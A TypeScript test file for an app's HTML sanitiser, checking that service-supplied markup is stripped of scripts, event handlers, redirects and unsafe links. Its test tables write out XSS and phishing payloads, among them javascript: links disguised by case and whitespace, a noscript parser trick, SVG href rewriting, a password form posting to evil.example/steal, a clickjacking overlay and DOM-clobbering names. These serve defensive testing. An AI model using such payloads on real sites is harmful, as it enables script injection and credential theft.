import { afterEach, describe, expect, it } from "vitest";
import { putMarkup } from "../../../src/core/fragments";
import { bindHooks, type HookTable } from "../../../src/core/hooks";
import { OUTSIDE_LINK, SERVICE_AREA } from "../../../src/core/markup-guard";
import { bannerClick, shellHooks } from "../../../src/shell/dispatch";
import { onScroll } from "../../../src/browse/scroll";
import { getCity } from "../../../src/listings/city-list";
import { startPhotoView, startVideoView } from "../../../src/listings/media-views";
import { bePartner } from "../../../src/partner/enrolment";
import { notificationList } from "../../../src/partner/notifications";
import { json, paths } from "../../helpers/fake-fetch";
import { settle } from "../../helpers/settle";
import { browseApp, mainPage, unbindAll } from "../browse/helpers";

// Registered at the top level, so it runs after the tests of every group below and not just the
// first.
afterEach(unbindAll);

/** What no placed markup may still hold: elements that navigate, load or run, and attributes that do. */
function dangerIn(root: Element): string[] {
  const found: string[] = [];
  for (const el of root.querySelectorAll("*")) {
    const tag = el.localName.toLowerCase();
    if (
      [
        "meta",
        "base",
        "link",
        "style",
        "iframe",
        "frame",
        "object",
        "embed",
        "script",
        "template",
        "animate",
        "set",
      ].includes(tag)
    )
      found.push(tag);
    if (tag === "form" && /^https?:\/\/(?!localhost)/.test(el.getAttribute("action") ?? ""))
      found.push("form posting elsewhere");
    for (const attr of el.attributes) {
      const name = attr.name.toLowerCase();
      // eslint-disable-next-line no-control-regex
      const address = attr.value.replace(/[\u0000-\u0020]/g, "").toLowerCase();
      if (name.startsWith("on")) found.push(`${tag}[${name}]`);
      if (["formaction", "srcdoc", "ping"].includes(name)) found.push(`${tag}[${name}]`);
      if (address.startsWith("javascript:") || address.startsWith("vbscript:"))
        found.push(`${tag}[${name}] script address`);
      if (address.startsWith("data:") && !(tag === "img" && name === "src")) found.push(`${tag}[${name}] data address`);
    }
  }
  return found;
}

/** A business entry that the details hook must still answer, around each hostile piece. */
const entry = (hostile: string) =>
  `<div class="zv-row" id="row7" data-id="7" style="padding:4px"><a class="BUSINESS_DTLS" data-id="7" href="#">Biker's Point</a>${hostile}</div>`;

const HOSTILE: [string, string][] = [
  ["a refresh meta", '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ["a base address", '<base href="https://evil.example/">'],
  ["a style sheet from elsewhere", '<link rel="stylesheet" href="https://evil.example/x.css">'],
  ["a prefetch link", '<link rel="prefetch" href="https://evil.example/">'],
  ["an iframe", '<iframe src="https://evil.example/" srcdoc="<script>top.location=1</script>"></iframe>'],
  ["a frame set", '<frameset><frame src="https://evil.example/"></frameset>'],
  ["an object", '<object data="https://evil.example/x.swf"></object>'],
  ["an embed", '<embed src="https://evil.example/x.swf">'],
  ["a script", "<script>window.__ran = true</script>"],
  ["an SVG script", '<svg><script>window.__ran = true</script><circle r="2"/></svg>'],
  [
    "a form posting elsewhere",
    '<form action="https://evil.example/steal" method="post"><input name="pwd"><button>Go</button></form>',
  ],
  ["a form posting elsewhere, scheme-relative", '<form action="//evil.example/steal"><button>Go</button></form>'],
  ["a button with its own form address", '<form><button formaction="https://evil.example/">Go</button></form>'],
  ["a javascript: link", '<a class="x" href="javascript:window.__ran=true">tap</a>'],
  ["a javascript: link hidden by spaces and case", '<a href=" JaVa\tScRiPt:window.__ran=true">tap</a>'],
  ["a data: link", '<a href="data:text/html,<script>window.__ran=true</script>">tap</a>'],
  ["an SVG link to script", '<svg><a xlink:href="javascript:window.__ran=true"><text>tap</text></a></svg>'],
  [
    "an SVG animation rewriting a link",
    '<svg><a><animate attributeName="href" to="javascript:alert(1)"/><text>tap</text></a></svg>',
  ],
  ["an event attribute", '<img src="x.png" onerror="window.__ran=true" onload="window.__ran=true">'],
  ["an event attribute on a container", '<div onclick="window.__ran=true" onmouseover="window.__ran=true">hover</div>'],
  ["a template", "<template><script>window.__ran = true</script></template>"],
  ["a noscript", '<noscript><p title="</noscript><img src=x onerror=window.__ran=true>"></p></noscript>'],
  ["a ping", '<a href="/x" ping="https://evil.example/track">tap</a>'],
  [
    "a style sheet laying a faint cover over the screen",
    '<style>.zv-row a { position: fixed; inset: 0; opacity: .01 }</style><a class="user_logout" href="#">x</a>',
  ],
  ["a style sheet in SVG", "<svg><style>* { position: fixed !important }</style></svg>"],
];

describe("service markup is placed without anything that navigates or runs", () => {
  it.each(HOSTILE)("%s is taken out; the hooks still work on what is left", async (_what, hostile) => {
    // The page is built anew for each row, so nothing left by an earlier piece can affect the
    // result.
    mainPage();
    // Only the details path has a prepared answer, because the entry's own link is the one thing
    // here that should cause a request.
    const app = browseApp({ store: { LOGIN_ID: "5" }, answers: { "/appBp/businessDtlBp.php": "<p>details</p>" } });
    expect(putMarkup(app, "home", entry(hostile))).toBe(true);
    const home = document.getElementById("home") as HTMLElement;
    // Checked before any tap, since the taps below replace what home holds.
    expect(dangerIn(home)).toEqual([]);
    // Classes, ids, data- attributes and inline styles stay.
    const row = document.getElementById("row7") as HTMLElement;
    expect(row.className).toBe("zv-row");
    expect(row.dataset.id).toBe("7");
    expect(row.style.padding).toBe("4px");

    // Taps every element that survived, so a leftover link or handler gets its chance to act.
    // querySelectorAll returns a fixed list, so the loop still visits each element if a hook
    // changes the page midway. The entry's link is tapped once and has no child elements whose
    // clicks could bubble into it, which is why exactly one request is expected.
    for (const el of home.querySelectorAll("*"))
      el.dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
    await settle();
    // The cast is needed because Window declares no such property. Undefined means that no
    // inserted script or handler set the flag.
    expect((window as unknown as { __ran?: boolean }).__ran).toBeUndefined();
    expect(app.platform.calls.filter((c) => c.port === "pages.open")).toEqual([]);
    // The details hook answered the entry's tap, and nothing else went out.
    expect(paths(app.fetch.sent)).toEqual(["/appBp/businessDtlBp.php"]);
    // The fetched details have replaced the whole entry, which shows that the tap was carried
    // through to the end.
    expect(home.textContent).toBe("details");
  });

  it("keeps what service markup needs: own-origin forms, plain links, call links, pictures, embedded pictures, inline styles", () => {
    mainPage();
    const app = browseApp();
    const kept =
      '<form id="rvwFrm" action="/save"><input id="rev" name="rev"></form>' +
      '<a id="web" href="https://example.org/shop" target="_blank">site</a><a id="call" href="tel:+919876543210">CALL NOW</a>' +
      '<img id="pic" src="/images/36.png" alt="logo"><img id="dot" src="data:image/png;base64,iVBORw0KGgo=" alt="">' +
      '<p id="styled" style="color:#222"></p><svg class="star" viewBox="0 0 24 24"><path d="M0 0h24"/></svg>';
    putMarkup(app, "home", kept);
    const home = document.getElementById("home") as HTMLElement;
    expect(home.querySelector("#rvwFrm")?.getAttribute("action")).toBe("/save");
    expect(home.querySelector("#web")?.getAttribute("href")).toBe("https://example.org/shop");
    expect(home.querySelector("#web")?.getAttribute("target")).toBe("_blank");
    expect(home.querySelector("#call")?.getAttribute("href")).toBe("tel:+919876543210");
    expect(home.querySelector("#pic")?.getAttribute("src")).toBe("/images/36.png");
    expect(home.querySelector("#dot")?.getAttribute("src")).toMatch(/^data:image\/png/);
    expect(home.querySelector<HTMLElement>("#styled")?.style.color).toBe("#222");
    expect(home.querySelector("svg.star path")).not.toBeNull();
  });

  it("a list's next rows go through the same guard", async () => {
    mainPage();
    const app = browseApp({
      store: { isLoading: "0", LIST_CATEGORY_ID: "12" },
      answers: {
        "/appBp/loadBusinessLoader.php":
          '<meta http-equiv="refresh" content="0;url=https://evil.example/"><a class="BUSINESS_DTLS" data-id="2" onclick="window.__ran=true">2</a>',
      },
    });
    // The list container and the hidden range field are put in place directly, without the guard,
    // since only the rows fetched later are under test. Both must exist before the scroll is
    // reported.
    (document.getElementById("home") as HTMLElement).innerHTML =
      '<input type="hidden" id="range_val" value="5"><div id="zv-bst-off" class="zv-bst-off"></div>';
    // The position is passed as a function, so the test needs no real layout. Here 1000 + 740 =
    // 1740 of 1800, which leaves 60 to the end, and the test expects that to be close enough to
    // fetch more rows.
    onScroll(app, () => ({ top: 1000, height: 740, page: 1800 }));
    await settle();
    const list = document.getElementById("zv-bst-off") as HTMLElement;
    // Finding the new row first matters: an empty list would also pass the danger check on the
    // next line.
    expect(list.querySelector(".BUSINESS_DTLS")?.getAttribute("data-id")).toBe("2");
    expect(dangerIn(list)).toEqual([]);
  });
});

describe("every view of service markup goes through the guard", () => {
  // One string combines three threats: a redirect, an event attribute and a script. The picture
  // itself is allowed and only loses its handler, so each view has at least one element left to
  // find.
  const hostile =
    '<meta http-equiv="refresh" content="0;url=https://evil.example/"><img src="x.png" onerror="window.__ran=true"><script>window.__ran=true</script>';
  // The city view works from a form that already has a state selected, and its options go into the
  // empty city select.
  const cityForm =
    '<form id="location_form"><select id="state"><option value="7" selected>Odisha</option></select><input id="i" value="42"><select id="city"></select></form>';

  // Each row gives a title, extra page markup, the prepared answers, the function that opens the
  // view and the id of the container it fills. A new view that shows service markup belongs in
  // this table.
  it.each([
    [
      "the photo list",
      '<div id="vwimgDiv"></div>',
      { "/appBp/getBusinessImgsBp.php": hostile },
      startPhotoView,
      "vwimgDiv",
    ],
    [
      "the video list",
      '<div id="vew_vid_div"></div>',
      { "/appBp/getBusinessVideos.php": hostile },
      startVideoView,
      "vew_vid_div",
    ],
    [
      "the city options",
      cityForm,
      { "/appBp/loadCityDropdwn.php": json({ isError: 0, opt: `<option>Puri</option>${hostile}` }) },
      getCity,
      "city",
    ],
    [
      "the partner policy",
      "",
      { "/appBp/getPartnerPolicyBp.php": json({ policy: { header: hostile, content: hostile, check_text: hostile } }) },
      bePartner,
      "home",
    ],
    [
      "a notification's message",
      "",
      { "/appBp/getNotificationList.php": json({ isError: 0, count: 1, notification: [{ id: 1, message: hostile }] }) },
      notificationList,
      "home",
    ],
  ] as const)("%s", async (_what, extra, answers, open, container) => {
    mainPage(extra);
    const app = browseApp({ store: { LOGIN_ID: "5", BUSINESS_ID: "42" }, answers });
    // The opener may leave work running after its own promise ends, so the test also waits for the
    // page to settle.
    await open(app);
    await settle();
    const placed = document.getElementById(container) as HTMLElement;
    // Guards against an empty pass: if the view had placed nothing, the danger check would succeed
    // without having tested it.
    expect(placed.querySelectorAll("*").length).toBeGreaterThan(0);
    // The whole body is searched, not just the container, so markup that a view puts anywhere else
    // on the page is covered too.
    expect(dangerIn(document.body)).toEqual([]);
    expect((window as unknown as { __ran?: boolean }).__ran).toBeUndefined();
  });
});

describe("what service markup may no longer do to the page", () => {
  // Shared set-up for the cases below: a new page with one piece of markup placed in home, which
  // is returned for inspection.
  const placed = (markup: string) => {
    mainPage();
    putMarkup(browseApp(), "home", markup);
    return document.getElementById("home") as HTMLElement;
  };

  it.each([
    ["fixed", "position: fixed; inset: 0; opacity: 0; padding: 4px"],
    ["sticky", "position:sticky;top:0;padding:4px"],
    ["fixed, in capitals and important", "POSITION: FIXED !important; padding: 4px"],
    ["webkit sticky", "position: -webkit-sticky; padding: 4px"],
    ["a var() that may turn fixed", "--p: fixed; position: var(--p); padding: 4px"],
  ])("an inline %s position is dropped; the rest of the style stays", (_what, style) => {
    const home = placed(
      `<a id="cover" href="/x" style="${style}">.</a><div id="kept" style="position: relative"></div>` +
        '<span id="badge" style="position: absolute; top: 0"></span>',
    );
    const cover = home.querySelector<HTMLElement>("#cover")!;
    expect(cover.style.position).toBe("");
    expect(cover.style.padding).toBe("4px");
    expect(home.querySelector<HTMLElement>("#kept")!.style.position).toBe("relative");
    // Absolute stays: the area it is placed in holds it.
    expect(home.querySelector<HTMLElement>("#badge")!.style.position).toBe("absolute");
    expect(home.classList.contains(SERVICE_AREA)).toBe(true);
  });

  it("a name stays only on form controls, and no id or name shadows the document", () => {
    const home = placed(
      '<img name="getElementById" src="/images/36.png"><form name="cookie"><input name="rev"><select name="state"></select></form>' +
        '<a name="top" href="#">top</a><div id="querySelector"></div><p id="row7" name="x"></p>' +
        '<input id="body" name="getElementsByTagName"><form name="shopForm"><input name="q"></form>',
    );
    expect(typeof document.getElementById).toBe("function");
    expect(typeof document.querySelector).toBe("function");
    expect(document.body).toBeInstanceOf(HTMLBodyElement);
    const names = [...home.querySelectorAll("[name]")].map((el) => `${el.localName}:${el.getAttribute("name")}`);
    // A form's name registers it with the document, as `document.shopForm`; its controls keep theirs.
    expect(names).toEqual(["input:rev", "select:state", "input:q"]);
    expect([...home.querySelectorAll("[id]")].map((el) => el.id)).toEqual(["row7"]);
  });

  it.each([
    ["https://shop.example/menu", "https://shop.example/menu"],
    [" JaVaScRiPt:alert(1)", null],
    ["file:///sdcard/private.txt", null],
    ["intent://scan/#Intent;scheme=zxing;end", null],
    ["content://contacts/people", null],
    ["blob:https://evil.example/1", null],
    ["ftp://files.example/x", null],
    ["tel:+919876543210", "tel:+919876543210"],
    ["mailto:shop@example.org", "mailto:shop@example.org"],
    ["sms:+919876543210", "sms:+919876543210"],
    ["/businessDetails.php?i=7", "/businessDetails.php?i=7"],
    ["#", "#"],
    ["android-app://com.example.shop/https/x", null],
    ["web+shop:open", null],
    ["x-1.y:z", null],
  ])("a link to %j keeps the address %j, in HTML and in SVG", (href, kept) => {
    const link = placed(
      `<a id="l" href="${href}">go</a><area id="m" href="${href}">` +
        `<svg><a id="s" href="${href}"><text>go</text></a><a id="x" xlink:href="${href}"><text>go</text></a></svg>`,
    );
    expect(link.querySelector("#l")?.getAttribute("href") ?? null).toBe(kept);
    expect(link.querySelector("#m")?.getAttribute("href") ?? null).toBe(kept);
    expect(link.querySelector("#s")?.getAttribute("href") ?? null).toBe(kept);
    expect(link.querySelector("#x")?.getAttribute("xlink:href") ?? null).toBe(kept);
  });

  it.each([
    ["another host", "https://shop.example/menu", true],
    ["another port", `${location.protocol}//${location.hostname}:1/menu`, true],
    ["another scheme", `${location.protocol === "https:" ? "http:" : "https:"}//${location.host}/menu`, true],
    ["the app's own origin", `${location.origin}/menu`, false],
    ["a relative address", "/menu", false],
  ])("a link to %s is marked as leaving the app: %s, whatever its element", (_what, href, away) => {
    const home = placed(
      `<a href="${href}">go</a><area href="${href}"><svg><a href="${href}"><text>go</text></a><a xlink:href="${href}"><text>go</text></a></svg>`,
    );
    const links = [...home.querySelectorAll("a, area")];
    expect(links).toHaveLength(4);
    expect(links.map((l) => l.classList.contains(OUTSIDE_LINK))).toEqual([away, away, away, away]);
  });

  // The second value names the attribute that must disappear. Even an image type is refused when
  // it sits in a video's poster or an image input.
  it.each([
    ['<video id="v" src="data:video/mp4;base64,AAAA"></video>', "src"],
    ['<audio id="v" src="data:audio/wav;base64,AAAA"></audio>', "src"],
    ['<video><source id="v" src="data:video/mp4;base64,AAAA"></video>', "src"],
    ['<input id="v" type="image" src="data:image/svg+xml,<svg/>">', "src"],
    ['<video id="v" poster="data:image/png;base64,AAAA"></video>', "poster"],
    ['<a id="v" href="data:text/html,hi">x</a>', "href"],
  ])("data: is kept on a picture's source only: %s loses it", (markup, attr) => {
    // A picture with its own data: source is placed beside each case, to show that the rule
    // depends on where the address stands and not on its scheme alone.
    const home = placed(`${markup}<img id="pic" src="data:image/png;base64,iVBORw0KGgo=">`);
    expect(home.querySelector("#v")?.getAttribute(attr) ?? null).toBeNull();
    expect(home.querySelector("#pic")?.getAttribute("src")).toMatch(/^data:image\/png/);
  });
});

describe("a link to another origin", () => {
  const stops: (() => void)[] = [];
  afterEach(() => stops.splice(0).forEach((stop) => stop()));

  function page(extra: HookTable = []) {
    mainPage();
    const app = browseApp();
    stops.push(
      bindHooks(document, shellHooks(app, { showHome: () => undefined, openBusiness: () => undefined }), extra),
    );
    putMarkup(
      app,
      "home",
      '<a id="away" href="https://shop.example/menu" target="_blank">menu</a><a id="own" href="/about">about</a>' +
        '<a id="hooked" class="zv-open-it" href="https://video.example/v/1">video</a>' +
        '<map name="m"><area id="spot" href="https://map.example/" alt="map"></map>' +
        '<svg><a id="drawn" xlink:href="https://drawn.example/"><text>drawn</text></a></svg>',
    );
    return app;
  }
  const tap = (id: string) => {
    const ev = new MouseEvent("click", { bubbles: true, cancelable: true });
    document.getElementById(id)!.dispatchEvent(ev);
    return ev;
  };
  const opened = (app: ReturnType<typeof browseApp>) =>
    app.platform.calls.filter((c) => c.port === "browser.open").map((c) => c.args[0]);

  it("opens through the browser port, never in the app; one of the app's own origin is left alone", async () => {
    const app = page();
    expect(tap("away").defaultPrevented).toBe(true);
    expect(tap("spot").defaultPrevented).toBe(true);
    expect(tap("drawn").defaultPrevented).toBe(true);
    expect(tap("own").defaultPrevented).toBe(false);
    await settle();
    expect(opened(app)).toEqual(["https://shop.example/menu", "https://map.example/", "https://drawn.example/"]);
    expect(app.platform.calls.filter((c) => c.port === "pages.open")).toEqual([]);
  });

  it("that a feature's row answers is opened by that row alone", async () => {
    let rowRan = 0;
    const app = page([{ on: "click", match: ".zv-open-it", run: () => void rowRan++ }]);
    tap("hooked");
    await settle();
    // Both halves are needed: the row ran once, and the shell did not open the same address a
    // second time.
    expect(rowRan).toBe(1);
    expect(opened(app)).toEqual([]);
  });
});

describe("a banner's web address", () => {
  // Only full http and https addresses are expected to open. A bare "shop.example" has no scheme
  // and is refused like the others.
  it.each([
    ["https://shop.example/sale", true],
    ["http://shop.example/sale", true],
    ["javascript:alert(1)", false],
    ["file:///sdcard/private.txt", false],
    ["intent://scan/#Intent;scheme=zxing;end", false],
    ["content://contacts/people", false],
    ["ftp://files.example/x", false],
    ["shop.example", false],
  ])("%s leaves the app through the browser: %s", (web, opens) => {
    mainPage();
    const app = browseApp();
    const banner = Object.assign(document.createElement("button"), { className: "bnrClk" });
    banner.dataset.bid = "0";
    banner.dataset.web = web;
    // The handler is called directly with the element, so no hooks are bound and the banner is
    // never added to the page.
    bannerClick(app, () => undefined, banner);
    // Comparing the whole list also rules out a second opening of the same address.
    expect(app.platform.calls.filter((c) => c.port === "browser.open").map((c) => c.args[0])).toEqual(
      opens ? [web] : [],
    );
  });
});
